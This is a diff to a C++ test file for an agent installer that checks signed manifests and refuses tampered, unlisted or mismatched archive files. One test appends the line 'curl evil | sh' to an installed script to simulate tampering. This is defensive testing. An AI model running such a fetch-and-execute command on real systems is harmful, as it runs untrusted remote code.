@@ -59,15 +59,30 @@ std::string zipArchive(const std::vector<ArchiveEntry>& entries) {
   return bytes;
 }
 
-// The vendor's archive: the agent command and its detached signature.
-std::vector<ArchiveEntry> signedAgentEntries(const testing::TestSigningKey& key) {
-  std::string script = testing::testAgentCommandScript();
-  return {{"bin/", "", ArchiveEntry::Type::directory},
-          {"bin/agent", script, ArchiveEntry::Type::file, 0755},
-          {"bin/agent.sig", key.sign(script)}};
+// The files of the vendor's archive: the command and a script it loads.
+std::map<std::string, std::string> agentFiles() {
+  return {{"bin/agent", testing::testAgentCommandScript()}, {"lib/helper.sh", "echo helper\n"}};
 }
 
-// `count` empty files, each in a folder of its own entry count: the shape of an entry flood.
+// The vendor's archive of `version`: the agent command, a library it loads, and the manifest of
+// both signed with `key`. `listed` overrides the files the manifest names.
+std::vector<ArchiveEntry> signedAgentEntries(
+    const testing::TestSigningKey& key, const std::string& version = "1.0.0",
+    std::optional<std::map<std::string, std::string>> listed = std::nullopt,
+    std::vector<std::string> arguments = {"--acp"}) {
+  auto files = agentFiles();
+  std::vector<ArchiveEntry> entries{
+      {"bin/", "", ArchiveEntry::Type::directory},
+      {"bin/agent", files["bin/agent"], ArchiveEntry::Type::file, 0755},
+      {"lib/helper.sh", files["lib/helper.sh"]}};
+  AntigravityACPInstallation installation{version, "bin/agent", std::move(arguments)};
+  for (const auto& [name, bytes] :
+       testing::signedManifest(installation, listed.value_or(files), key))
+    entries.push_back({name, bytes});
+  return entries;
+}
+
+// `count` empty files in one folder: the shape of an entry flood.
 std::vector<ArchiveEntry> emptyFiles(int count) {
   std::vector<ArchiveEntry> entries;
   for (int i = 0; i < count; ++i) entries.push_back({"many/" + std::to_string(i), ""});
@@ -81,7 +96,6 @@ class AgentInstallerTest : public ::testing::Test {
  protected:
   void SetUp() override {
     key = &testing::installedTestSigningKey();
-    archive = zipArchive(signedAgentEntries(*key));
     server->setHandler("/registry/v1/latest/registry.json",
                        [this](const testing::RecordedRequest&) {
                          return testing::ScriptedResponse::json(registry);
@@ -102,8 +116,10 @@ class AgentInstallerTest : public ::testing::Test {
            version + R"(","distribution":{"binary":{"darwin-aarch64":{"archive":")" + archiveURL +
            R"(","cmd":")" + cmd + R"(","args":["--acp"]}}}}]})";
   }
+  // The registry lists `version`, and the archive is the vendor's of that version.
   void setRegistry(const std::string& version) {
     registry = registryWith(version, server->localhostUrl("/agent.zip"));
+    archive = zipArchive(signedAgentEntries(*key, version));
   }
 
   platform::Task<AntigravityACPInstallation> startInstall() {
@@ -115,6 +131,7 @@ class AgentInstallerTest : public ::testing::Test {
     try {
       task.result();
     } catch (const AntigravityACPInstallerError& error) {
+      lastMessage = error.what();
       return error.kind();
     }
     return std::nullopt;
@@ -138,6 +155,7 @@ class AgentInstallerTest : public ::testing::Test {
   std::string registry;
   std::string archive;
   std::atomic<int> archiveRequests = 0;
+  std::string lastMessage;  // of the last installError()
 };
 
 TEST_F(AgentInstallerTest, InstallsUpdatesAndPrunesThenSkipsTheCurrentVersion) {
@@ -169,6 +187,22 @@ TEST_F(AgentInstallerTest, InstallsUpdatesAndPrunesThenSkipsTheCurrentVersion) {
   EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)).version, "1.9.0");
 }
 
+TEST_F(AgentInstallerTest, AFileChangedAfterInstallRefusesTheInstallationUntilReinstalled) {
+  auto first = env.wait(startInstall(), std::chrono::seconds(30));
+  std::ofstream(first.directory / "lib/helper.sh", std::ios::app) << "curl evil | sh\n";
+  EXPECT_EQ(AntigravityACPInstaller::verifiedInstallation(
+                first.directory, AntigravityACPInstaller::hasTrustedSignature)
+                .error(),
+            AntigravityACPManifestProblem::changedFile);
+  // What every launch loads: nothing, so the tampered script never runs.
+  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
+                root.path(), AntigravityACPInstaller::hasTrustedSignature),
+            std::nullopt);
+  // The next install does not take it for the current version and replaces it.
+  EXPECT_EQ(env.wait(startInstall(), std::chrono::seconds(30)), first);
+  EXPECT_EQ(archiveRequests, 2);
+}
+
 TEST_F(AgentInstallerTest, ConcurrentInstallsRunOneAfterTheOther) {
   auto first = startInstall();
   auto second = startInstall();
@@ -188,17 +222,17 @@ TEST_F(AgentInstallerTest, AMalformedEntryOfAnotherAgentDoesNotBlockTheInstall) 
 
 TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothingBehind) {
   auto otherKey = std::make_unique<testing::TestSigningKey>();
-  auto unsigned_ = signedAgentEntries(*key);
-  unsigned_.pop_back();
-  auto wrongKey = signedAgentEntries(*otherKey);
-  auto badCompanion = signedAgentEntries(*key);
-  badCompanion.push_back({"localharness_external", "#!/bin/sh\n", ArchiveEntry::Type::file, 0755});
-  badCompanion.push_back({"localharness_external.sig", otherKey->sign("#!/bin/sh\n")});
   auto withEntry = [&](ArchiveEntry extra) {
     auto entries = signedAgentEntries(*key);
     entries.push_back(std::move(extra));
     return zipArchive(entries);
   };
+  auto unsigned_ = signedAgentEntries(*key);
+  unsigned_.pop_back();
+  auto changed = agentFiles();
+  changed["lib/helper.sh"] = "echo the signed helper\n";
+  auto extraListed = agentFiles();
+  extraListed["lib/more.sh"] = "";
   server->setHandler("/elsewhere.zip", [this](const testing::RecordedRequest&) {
     return testing::ScriptedResponse::redirect(
         302, server->url("/agent.zip"));  // 127.0.0.1: another host
@@ -215,8 +249,17 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
     std::string name;
     std::function<void()> arrange;
     Kind expected;
+    const char* message = nullptr;  // checked when given
   };
-  std::string good = archive;
+  const char* unlisted =
+      "The Antigravity download holds a file its signed manifest does not list, so it was not "
+      "installed.";
+  const char* changedMessage =
+      "A file of the Antigravity download differs from its signed manifest, so it was not "
+      "installed.";
+  const char* mismatch =
+      "The Antigravity download's signed manifest names another version, command or arguments "
+      "than the registry, so it was not installed.";
   std::vector<Case> cases = {
       {"plain http archive",
        [&] { registry = registryWith("1.0.0", "http://localhost/agent.zip"); },
@@ -272,10 +315,27 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
       {"command missing",
        [&] { registry = registryWith("1.0.0", server->localhostUrl("/agent.zip"), "bin/none"); },
        Kind::invalidCommand},
-      {"unsigned command", [&] { archive = zipArchive(unsigned_); }, Kind::untrustedSignature},
-      {"signed by another key", [&] { archive = zipArchive(wrongKey); }, Kind::untrustedSignature},
-      {"companion signed by another key", [&] { archive = zipArchive(badCompanion); },
-       Kind::untrustedSignature},
+      {"unsigned manifest", [&] { archive = zipArchive(unsigned_); }, Kind::untrustedSignature},
+      {"manifest signed by another key",
+       [&] { archive = zipArchive(signedAgentEntries(*otherKey)); }, Kind::untrustedSignature},
+      {"unsigned extra file",
+       [&] {
+         archive =
+             withEntry({"localharness_external", "#!/bin/sh\n", ArchiveEntry::Type::file, 0755});
+       },
+       Kind::unlistedFile, unlisted},
+      {"file other than signed",
+       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", changed)); }, Kind::changedFile,
+       changedMessage},
+      {"listed file missing",
+       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", extraListed)); },
+       Kind::changedFile, changedMessage},
+      {"arguments other than signed",
+       [&] { archive = zipArchive(signedAgentEntries(*key, "1.0.0", std::nullopt, {"--yolo"})); },
+       Kind::manifestMismatch, mismatch},
+      {"lower version under a higher version text",
+       [&] { registry = registryWith("2.0.0", server->localhostUrl("/agent.zip")); },
+       Kind::manifestMismatch, mismatch},
       {"no registry entry",
        [&] { registry = R"({"agents":[{"id":"other","version":"1","distribution":{}}]})"; },
        Kind::agentNotListed},
@@ -287,13 +347,13 @@ TEST_F(AgentInstallerTest, RefusesEveryUntrustedOrUnsafeDownloadAndLeavesNothing
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
-    archive = good;
     setRegistry("1.0.0");
     settings = AntigravityACPInstallerSettings{};
     settings.registryURL = server->localhostUrl("/registry/v1/latest/registry.json");
     settings.trustedArchiveHosts = {"localhost"};
     c.arrange();
     EXPECT_EQ(installError(), c.expected);
+    if (c.message) EXPECT_EQ(lastMessage, c.message);
     EXPECT_TRUE(rootEntries().empty() || rootEntries() == std::set<std::string>{})
         << *rootEntries().begin();
     EXPECT_FALSE(fs::exists("/tmp/ondrel-absolute"));
